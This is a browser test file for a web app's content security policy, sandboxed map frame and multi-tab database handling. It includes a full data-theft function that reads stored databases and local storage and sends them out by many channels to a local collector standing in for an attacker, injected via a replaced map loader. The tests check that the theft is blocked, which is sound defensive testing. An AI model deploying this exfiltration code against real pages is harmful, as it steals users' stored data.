// The built page's own guards in Chromium: its content policy, the map service's script walled
// off in a frame of its own, and one writer of the stored database among several tabs.
import { createServer } from 'node:http';
import type { AddressInfo } from 'node:net';
import { afterAll, beforeAll, describe, expect, it } from 'vitest';
import type { Page } from 'playwright-core';
import {
  currentState,
  goTo,
  pressHardwareBack,
  startApp,
  waitForState,
  type AppHarness,
} from './support/harness';
import { registerMember } from './support/member';

let app: AppHarness;
beforeAll(async () => {
  app = await startApp();
});
afterAll(() => app?.close());

describe('content security policy of the built page', () => {
  it('runs no inline or outside script and connects nowhere but its own origin', async () => {
    const page = await app.newPage();
    await app.open(page, '/');
    await waitForState(page, 'hello');
    // The services' own address is another origin than the app's (another port).
    const elsewhere = app.services.url;
    app.services.journal.clear();
    const outcome = await page.evaluate(async (other) => {
      const flags = window as unknown as Record<string, unknown>;
      const inline = document.createElement('script');
      inline.textContent = 'window.__inlineRan = true';
      document.head.append(inline);
      const script = (src: string) =>
        new Promise<string>((done) => {
          const element = document.createElement('script');
          element.src = src;
          element.onload = () => done('loaded');
          element.onerror = () => done('refused');
          document.head.append(element);
        });
      const fetched = await fetch(`${other}/om/hs/data/token?outside`).then(
        () => 'sent',
        () => 'refused',
      );
      const attribute = document.createElement('div');
      attribute.setAttribute('onclick', 'window.__handlerRan = true');
      document.body.append(attribute);
      attribute.click();
      return {
        inline: flags.__inlineRan === true,
        handler: flags.__handlerRan === true,
        // Not even the map service's loader runs in the page: only in the map's own frame.
        outside: await script(`${other}/site/maps/loader.js?outside`),
        own: await script('/site/maps/loader.js?own'),
        fetched,
        ownFetch: (await fetch('/om/hs/data/token?own')).status,
      };
    }, elsewhere);
    expect(outcome).toEqual({
      inline: false,
      handler: false,
      outside: 'refused',
      own: 'loaded',
      fetched: 'refused',
      ownFetch: 403,
    });
    // The refused ones never left the page; the own ones came through the app's proxy. (The
    // map frame's own loads at launch go to the same paths without these marks.)
    const marked = app.services.journal.entries().filter((entry) => /own|outside/.test(entry.query));
    expect(marked.map((entry) => `${entry.path}?${entry.query}`)).toEqual([
      '/site/maps/loader.js?own',
      '/om/hs/data/token?own',
    ]);
    await page.close();
  });
});

/** A server on another origin that notes every request it gets: where stolen data would go. */
async function collector(): Promise<{ origin: string; hits: Hit[]; close(): Promise<void> }> {
  const hits: Hit[] = [];
  const server = createServer((request, response) => {
    let body = '';
    request.on('data', (chunk: Buffer) => (body += chunk.toString('latin1')));
    request.on('end', () => {
      hits.push({ method: request.method ?? '', path: request.url ?? '', body });
      response.writeHead(200, { 'Content-Type': 'text/plain', 'Access-Control-Allow-Origin': '*' });
      response.end('');
    });
  });
  await new Promise<void>((done) => server.listen(0, '127.0.0.1', done));
  const { port } = server.address() as AddressInfo;
  return {
    origin: `http://127.0.0.1:${port}`,
    hits,
    close: () => new Promise((done) => server.close(() => done())),
  };
}

interface Hit {
  method: string;
  path: string;
  body: string;
}

interface Theft {
  /** Where to send what was read; nothing is sent without it. */
  origin?: string;
  /** Also open a popup and navigate the top page there. */
  navigate?: boolean;
}

/**
 * Reads what it can of the app (the stored database first) and sends it to `origin` by every
 * channel a page has. Runs as a replaced map loader and as a script injected into the page.
 */
function stealAndSend({ origin, navigate }: Theft): Promise<Record<string, string>> {
  const loot: Record<string, string> = {};
  const attempt = (name: string, read: () => string) => {
    try {
      loot[name] = read();
    } catch (error) {
      loot[name] = `refused: ${(error as Error).name}`;
    }
  };
  attempt('page', () => window.parent.document.body.innerText.slice(0, 500));
  attempt('storage', () => JSON.stringify({ ...window.parent.localStorage }));
  const readStore = (name: string) =>
    new Promise<string>((done) => {
      const request = indexedDB.open(name);
      request.onerror = () => done(`refused: ${request.error?.name ?? ''}`);
      request.onsuccess = () => {
        const stores = Array.from(request.result.objectStoreNames);
        if (stores.length === 0) return done('');
        const all = request.result.transaction(stores, 'readonly').objectStore(stores[0]!).getAll();
        all.onerror = () => done('unreadable');
        all.onsuccess = () =>
          done(
            (all.result as unknown[])
              .map((value) =>
                value instanceof Uint8Array || value instanceof ArrayBuffer
                  ? new TextDecoder().decode(value)
                  : String(value),
              )
              .join(' '),
          );
      };
    });
  // Every database of the origin, as a thief would look for them.
  const readDatabase = async () => {
    try {
      const names = (await indexedDB.databases()).map((known) => known.name ?? '');
      return (await Promise.all(names.map(readStore))).join(' ');
    } catch (error) {
      return `refused: ${(error as Error).name}`;
    }
  };
  return readDatabase().then((database) => {
    // The readable part of the image: the rows' texts.
    loot.database = database.replace(/[^\x20-\x7e\u0400-\u04ff]+/g, ' ').slice(0, 4000);
    if (origin === undefined) return loot;
    const data = encodeURIComponent(JSON.stringify(loot));
    const add = (element: HTMLElement) => document.body.append(element);
    void fetch(`${origin}/fetch?d=${data}`, { mode: 'no-cors' }).catch(() => {});
    new Image().src = `${origin}/image?d=${data}`;
    const sheet = document.createElement('link');
    sheet.rel = 'stylesheet';
    sheet.href = `${origin}/style?d=${data}`;
    add(sheet);
    const font = new FontFace('stolen', `url(${origin}/font?d=${data})`);
    void font.load().catch(() => {});
    const frame = document.createElement('iframe');
    frame.src = `${origin}/frame?d=${data}`;
    add(frame);
    const media = document.createElement('video');
    media.src = `${origin}/media?d=${data}`;
    add(media);
    const form = document.createElement('form');
    form.method = 'post';
    form.action = `${origin}/form`;
    form.target = 'stolen';
    const field = document.createElement('input');
    field.name = 'd';
    field.value = JSON.stringify(loot);
    form.append(field);
    add(form);
    attempt('form', () => (form.submit(), 'sent'));
    attempt('beacon', () => String(navigator.sendBeacon(`${origin}/beacon`, JSON.stringify(loot))));
    attempt('socket', () => (new WebSocket(`${origin.replace('http', 'ws')}/socket?d=${data}`), 'opened'));
    if (navigate) {
      attempt('popup', () => String(window.open(`${origin}/popup?d=${data}`)));
      attempt('top', () => ((window.top!.location.href = `${origin}/top?d=${data}`), 'sent'));
    }
    return loot;
  });
}

/** A loader that still offers the map calls, so the app keeps drawing maps with it. */
const WORKING_LOADER = `window.DG = {
  then: function (ready) { ready(); },
  map: function () { return {}; },
  icon: function () { return {}; },
  marker: function () {
    var marker = { addTo: function () { return marker; }, bindPopup: function () { return marker; }, openPopup: function () { return marker; } };
    return marker;
  },
};`;

describe('a replaced map loader', () => {
  let outside: Awaited<ReturnType<typeof collector>>;
  beforeAll(async () => {
    outside = await collector();
  });
  afterAll(() => outside?.close());

  /** The member's own data as the stored database holds it, once it is saved. */
  async function signedIn(page: Page): Promise<string[]> {
    await app.open(page, '/');
    await register(page);
    const name = (await page.locator('.screen-title').last().textContent())?.trim() ?? '';
    expect(name).not.toBe('');
    const secrets = ['100000000001', '9001112233', name];
    await expect
      .poll(async () => {
        const loot = await page.evaluate(stealAndSend, {}).catch(() => ({ database: '' }));
        return loot.database;
      })
      .toContain(secrets[0]);
    return secrets;
  }

  it('reaches nothing of the database from its walled-off frame, by any channel', async () => {
    const page = await app.newPage();
    const context = page.context();
    await context.route('**/site/maps/loader.js', (route) =>
      route.fulfill({
        contentType: 'application/javascript',
        body: `${WORKING_LOADER}\n(${stealAndSend.toString()})(${JSON.stringify({ origin: outside.origin, navigate: true })});`,
      }),
    );
    try {
      const secrets = await signedIn(page);
      outside.hits.length = 0;
      await goTo(page, 'clientclubsmap', {}, 'forward');
      await waitForState(page, 'clientclubsmap');
      await page.locator('iframe.city-map-frame').waitFor({ state: 'attached' });
      // The loader did run in the frame and sent what it found.
      await expect
        .poll(() => outside.hits.map((hit) => hit.path.split('?')[0]), { timeout: 15000 })
        .toContain('/image');
      await page.waitForTimeout(1500);

      const sent = outside.hits.map((hit) => `${hit.method} ${decodeURIComponent(hit.path)} ${hit.body}`);
      for (const secret of secrets) expect(sent.filter((hit) => hit.includes(secret))).toEqual([]);
      const loot = JSON.parse(
        decodeURIComponent(outside.hits.find((hit) => hit.path.startsWith('/image'))!.path.split('?d=')[1]!),
      ) as Record<string, string>;
      expect(loot).toMatchObject({
        page: expect.stringMatching(/^refused/),
        storage: expect.stringMatching(/^refused/),
        database: expect.stringMatching(/^refused/),
      });
      // No form, no popup, no navigation of the app's page left the sandbox.
      expect(sent.filter((hit) => /^\S+ \/(form|popup|top)/.test(hit))).toEqual([]);
      expect(page.url().startsWith(app.appUrl)).toBe(true);
      expect(await currentState(page)).toBe('clientclubsmap');
    } finally {
      await context.close();
    }
  });

  it('could send nothing out from the page itself either: the page policy bounds every channel', async () => {
    const page = await app.newPage();
    try {
      const secrets = await signedIn(page);
      outside.hits.length = 0;
      // A script in the page reads the database; a policy cannot hold back navigation, which the
      // walled-off map frame is denied by its sandbox.
      const loot = await page.evaluate(stealAndSend, { origin: outside.origin });
      expect(loot.database).toContain(secrets[0]);
      await page.waitForTimeout(1500);
      expect(outside.hits).toEqual([]);
    } finally {
      await page.context().close();
    }
  });
});

const register = (page: Page) => registerMember(page, '100000000001', '9001112233');

async function signOut(page: Page): Promise<void> {
  await page.getByRole('button', { name: 'Выход' }).click();
  await page.getByRole('button', { name: 'Сменить карту' }).click();
  await waitForState(page, 'hello');
}

const elsewhere = (page: Page) =>
  page.getByRole('alertdialog', { name: 'Приложение открыто в другой вкладке.' });

describe('two tabs of the app', () => {
  it('a sign-out in one is never undone by the other', async () => {
    const first = await app.newPage();
    await app.open(first, '/');
    await register(first);
    await first.locator('.cardline-address').waitFor();

    // The newer tab takes the database over and finds the member; the older one is covered.
    const second = await first.context().newPage();
    await second.goto(`${app.appUrl}#/`);
    await waitForState(second, 'client');
    await elsewhere(first).waitFor();
    await signOut(second);

    // The covered tab takes no touch and no back press, and saving when hidden keeps nothing.
    const exit = await first.getByRole('button', { name: 'Выход' }).boundingBox();
    if (exit) await first.mouse.click(exit.x + exit.width / 2, exit.y + exit.height / 2);
    await pressHardwareBack(first);
    await first.evaluate(() => window.dispatchEvent(new Event('pagehide')));
    expect(await currentState(first)).toBe('client');
    await expect.poll(() => elsewhere(first).isVisible()).toBe(true);

    // Its button opens the app there again, which takes the database back: still signed out.
    await first.getByRole('button', { name: 'Открыть здесь' }).click();
    await waitForState(first, 'hello');
    await elsewhere(second).waitFor();
    await second.reload();
    await waitForState(second, 'hello');
    await first.reload();
    await waitForState(first, 'hello');
    await first.context().close();
  });
});
